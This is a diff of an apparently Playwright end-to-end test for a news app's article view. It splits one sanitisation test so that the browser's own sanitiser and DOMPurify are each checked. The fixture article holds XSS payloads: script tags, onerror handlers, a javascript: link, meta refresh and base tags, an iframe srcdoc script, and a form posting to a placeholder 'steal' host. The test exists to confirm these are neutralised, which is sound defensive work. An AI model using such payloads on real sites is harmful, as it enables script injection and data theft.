@@ -54,45 +54,66 @@ describe('news', () => {
     await context.close();
   });
 
-  it('shows a hostile article as text: none of its scripts, handlers, links or tags reach the app', async () => {
-    addArticle(stage.service.store, {
-      seo_name: 'hostile-article',
-      page_title: 'Hostile <b>article</b>',
-      summary: 'It tries everything.',
-      cover_image: 'cover-9.svg',
-      created_date: 'Jan 1, 2027',
-      content: [
-        '<p>Read on: this article tries to reach the app.</p>',
-        "<script>localStorage.setItem('article_script', '1'); window.parent.hostileArticle = 'script';</script>",
-        `<img src="missing.png" onerror="localStorage.setItem('article_onerror', '1'); window.parent.hostileArticle = 'img'">`,
-        `<a href="javascript:localStorage.setItem('article_link','1')">Tap me</a>`,
-        '<meta http-equiv="refresh" content="0;url=about:blank#left"><base href="https://example.invalid/">',
-        '<form action="https://example.invalid/steal" method="post"><input name="q" value="x"><button>Send</button></form>',
-        `<iframe srcdoc="<script>parent.hostileArticle = 'frame'</script>"></iframe>`,
-        `<svg><image href="missing.svg" onerror="window.parent.hostileArticle = 'svg'"/></svg>`,
-      ].join(''),
-    });
-    const { context, page } = await signedInPhone(stage.browser, 'hostile_reader');
-    const before = await appState(page);
-    await openNews(page);
-    await page.click(`${CARDS} >> nth=0 >> button:has-text("Read More")`);
-    await waitForScreen(page, 'news_detailPage');
-    expect(await textOf(page, 'news_detail_title')).toBe('Hostile <b>article</b>');
-    expect(await textOf(page, 'news_detail_content')).toContain('Read on: this article tries to reach the app.');
-    await page.click('#news_detail_content a:has-text("Tap me")');
-    await page.waitForTimeout(1500);
+  // The browser's own sanitiser, as this Chromium has; and DOMPurify, where a browser has none.
+  const SANITISERS = [
+    { sanitiser: 'the browser', reader: 'hostile_reader', purifierFetched: false, withoutOwn: false },
+    { sanitiser: 'DOMPurify', reader: 'hostile_reader_2', purifierFetched: true, withoutOwn: true },
+  ];
+  it.each(SANITISERS)(
+    'shows a hostile article, cleaned by $sanitiser: none of its scripts, handlers, links or tags reach the app',
+    async ({ reader, purifierFetched, withoutOwn }) => {
+      addArticle(stage.service.store, {
+        seo_name: `hostile-article-${reader}`,
+        page_title: 'Hostile <b>article</b>',
+        summary: 'It tries everything.',
+        cover_image: 'cover-9.svg',
+        created_date: 'Jan 1, 2027',
+        content: [
+          '<p>Read on: this article tries to reach the app.</p>',
+          "<script>localStorage.setItem('article_script', '1'); window.parent.hostileArticle = 'script';</script>",
+          `<img src="missing.png" onerror="localStorage.setItem('article_onerror', '1'); window.parent.hostileArticle = 'img'">`,
+          `<a href="javascript:localStorage.setItem('article_link','1')">Tap me</a>`,
+          '<meta http-equiv="refresh" content="0;url=about:blank#left"><base href="https://example.invalid/">',
+          '<form action="https://example.invalid/steal" method="post"><input name="q" value="x"><button>Send</button></form>',
+          `<iframe srcdoc="<script>parent.hostileArticle = 'frame'</script>"></iframe>`,
+          `<svg><image href="missing.svg" onerror="window.parent.hostileArticle = 'svg'"/></svg>`,
+        ].join(''),
+      });
+      const fetched: string[] = [];
+      const { context, page } = await signedInPhone(stage.browser, reader, async (phone) => {
+        if (withoutOwn) {
+          await phone.addInitScript(() => {
+            delete (Element.prototype as { setHTML?: unknown }).setHTML;
+          });
+        }
+        // The page's own requests.
+        phone.on('request', (request) => {
+          if (!request.serviceWorker()) fetched.push(request.url());
+        });
+      });
+      const before = await appState(page);
+      await openNews(page);
+      await page.click(`${CARDS} >> nth=0 >> button:has-text("Read More")`);
+      await waitForScreen(page, 'news_detailPage');
+      expect(await textOf(page, 'news_detail_title')).toBe('Hostile <b>article</b>');
+      expect(await textOf(page, 'news_detail_content')).toContain('Read on: this article tries to reach the app.');
+      await page.click('#news_detail_content a:has-text("Tap me")');
+      await page.waitForTimeout(1500);
 
-    expect(await appState(page)).toEqual(before);
-    expect(await page.locator('#news_detail_content :is(script, meta, base, form, input, iframe, svg)').count()).toBe(
-      0,
-    );
-    expect(await page.getAttribute('#news_detail_content a', 'href')).toBeNull();
-    expect(await page.isVisible('#news_detailPage')).toBe(true);
+      expect(await appState(page)).toEqual(before);
+      expect(await page.locator('#news_detail_content :is(script, meta, base, form, input, iframe, svg)').count()).toBe(
+        0,
+      );
+      expect(await page.getAttribute('#news_detail_content a', 'href')).toBeNull();
+      expect(await page.isVisible('#news_detailPage')).toBe(true);
+      // DOMPurify is fetched only where the browser has no sanitiser of its own.
+      expect(fetched.some((url) => /purify/.test(url))).toBe(purifierFetched);
 
-    await page.click('#news_detail_back');
-    await waitForScreen(page, 'newsPage');
-    await context.close();
-  });
+      await page.click('#news_detail_back');
+      await waitForScreen(page, 'newsPage');
+      await context.close();
+    },
+  );
 });
 
 describe('quizzes', () => {
